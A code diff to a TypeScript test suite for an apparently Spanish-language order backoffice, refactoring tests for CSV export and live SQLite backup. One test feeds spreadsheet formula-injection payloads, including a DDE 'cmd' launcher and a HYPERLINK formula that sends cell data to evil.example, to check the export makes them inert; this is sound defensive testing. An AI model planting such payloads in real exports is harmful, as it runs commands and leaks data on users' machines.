@@ -348,17 +348,39 @@ describe('imports', () => {
   }, 30_000);
 });
 
+// A SQLite server of its own in either run, as backups are SQLite's alone, and the command line's settings for it.
+async function withOwnSqlite(file: string, use: (env: Record<string, string>) => Promise<void>): Promise<void> {
+  const own = buildServer({ dbPath: file });
+  await own.ready();
+  try {
+    await use({ PATH: process.env.PATH ?? '', QUIBRA_DB: file });
+  } finally {
+    await own.close();
+  }
+}
+
+function expectSoundWithUser(file: string, user: string): void {
+  const db = new Database(file, { readonly: true });
+  try {
+    expect(db.pragma('integrity_check', { simple: true })).toBe('ok');
+    expect(db.prepare('SELECT usuario FROM usuarios WHERE usuario = ?').get(user)).toEqual({ usuario: user });
+  } finally {
+    db.close();
+  }
+}
+
 describe('exports and backup', () => {
   // One sign-in for the quotes made here: the server limits how often one address signs in.
   let demo: string;
   beforeAll(async () => void (demo = await signIn(app)));
+  // The quote made an order, with the references the representative typed.
+  const convert = async (quote: Record<string, unknown>, references: { PEDIDO_CLIENTE: string; PEDIDO_ALMACEN: string; URGENTE: number }) => (await call(app, 'generapedido.php', {
+    COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, ...references, PEDIDO_COMPLETO: 0, MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
+  }, demo)).records[0];
 
   it('exports a converted quote as one CSV row per line, which the CSV library reads back', async () => {
     const quote = await createQuote(app, demo, { CANTIDAD: '3', PRECIO: '12.50' });
-    const order = (await call(app, 'generapedido.php', {
-      COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, PEDIDO_CLIENTE: 'OC-7781', PEDIDO_ALMACEN: '', URGENTE: 1,
-      PEDIDO_COMPLETO: 0, MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
-    }, demo)).records[0];
+    const order = await convert(quote, { PEDIDO_CLIENTE: 'OC-7781', PEDIDO_ALMACEN: '', URGENTE: 1 });
     expect(order.RESULTADO).toBe(1);
 
     const csv = await succeeds(['export', 'orders', '--from', '07/03/2026', '--to', '07/03/2026', '--rep', 'V011']);
@@ -384,10 +406,7 @@ describe('exports and backup', () => {
 
   it('makes a text cell a spreadsheet would run as a formula inert, leaving numbers and honest text as they are', async () => {
     const quote = await createQuote(app, demo, { OBSERVACION: "+cmd|' /C calc'!A0", LUGAR_ENTREGA: '@SUM(A1:A9)' });
-    const order = (await call(app, 'generapedido.php', {
-      COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, PEDIDO_CLIENTE: '-OC-1', PEDIDO_ALMACEN: 'Nave 2 = patio', URGENTE: 0,
-      PEDIDO_COMPLETO: 0, MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
-    }, demo)).records[0];
+    const order = await convert(quote, { PEDIDO_CLIENTE: '-OC-1', PEDIDO_ALMACEN: 'Nave 2 = patio', URGENTE: 0 });
     const evil = '=HYPERLINK("http://evil.example/?d="&D2,"ver")';
     const { nombre } = (await store().get(sql<{ nombre: string }>`SELECT nombre FROM clientes WHERE cliente_id = 1001`))!;
     await store().run(sql`UPDATE clientes SET nombre = ${evil} WHERE cliente_id = 1001`);
@@ -437,13 +456,10 @@ describe('exports and backup', () => {
     const folder = join(dir, 'live');
     mkdirSync(folder);
     const file = join(folder, 'live.sqlite');
-    const own = buildServer({ dbPath: file });
-    await own.ready();
-    const env = { PATH: process.env.PATH ?? '', QUIBRA_DB: file };
-    symlinkSync(file, join(dir, 'live-symlink.sqlite'));
-    linkSync(file, join(dir, 'live-hardlink.sqlite'));
-    symlinkSync(folder, join(dir, 'live-folder'));
-    try {
+    await withOwnSqlite(file, async (env) => {
+      symlinkSync(file, join(dir, 'live-symlink.sqlite'));
+      linkSync(file, join(dir, 'live-hardlink.sqlite'));
+      symlinkSync(folder, join(dir, 'live-folder'));
       const side = (suffix: string) => `${file}${suffix}, a file SQLite keeps beside the database`;
       for (const [target, says] of [
         [file, 'the database itself'], [`${file}-wal`, side('-wal')], [`${file}-shm`, side('-shm')], [`${file}-journal`, side('-journal')],
@@ -455,38 +471,17 @@ describe('exports and backup', () => {
       }
       // The database the server has open is the one a new process opens.
       expect(await admin(['users', 'add', 'vivo', '--rep', 'V011'], 'Vivo-2026\n', { env })).toMatchObject({ code: 0, stderr: '' });
-      const live = new Database(file, { readonly: true });
-      try {
-        expect(live.pragma('quick_check', { simple: true })).toBe('ok');
-        expect(live.prepare("SELECT usuario FROM usuarios WHERE usuario = 'vivo'").get()).toEqual({ usuario: 'vivo' });
-      } finally {
-        live.close();
-      }
-    } finally {
-      await own.close();
-    }
+      expectSoundWithUser(file, 'vivo');
+    });
   }, 60_000);
 
-  // SQLite's own online backup, on a SQLite server of its own in either run.
   it('backs up a SQLite database while its server runs, through the package\'s bin', async () => {
-    const file = join(dir, 'own.sqlite');
-    const own = buildServer({ dbPath: file });
-    await own.ready();
-    const env = { PATH: process.env.PATH ?? '', QUIBRA_DB: file };
-    try {
+    await withOwnSqlite(join(dir, 'own.sqlite'), async (env) => {
       expect(await admin(['users', 'add', 'respaldo', '--rep', 'V011'], 'Respaldo-2026\n', { env })).toMatchObject({ code: 0, stderr: '' });
       const copy = join(dir, 'backup.sqlite');
       expect(await admin(['backup', copy], undefined, { bin: 'backoffice/admin/quibra-admin.mjs', env })).toMatchObject({ code: 0, stderr: '' });
-      const backup = new Database(copy, { readonly: true });
-      try {
-        expect(backup.pragma('integrity_check', { simple: true })).toBe('ok');
-        expect(backup.prepare("SELECT usuario FROM usuarios WHERE usuario = 'respaldo'").get()).toEqual({ usuario: 'respaldo' });
-      } finally {
-        backup.close();
-      }
-    } finally {
-      await own.close();
-    }
+      expectSoundWithUser(copy, 'respaldo');
+    });
   }, 30_000);
 
   it('writes an export to --output, refusing to replace a file without --force and a folder that is not there', async () => {
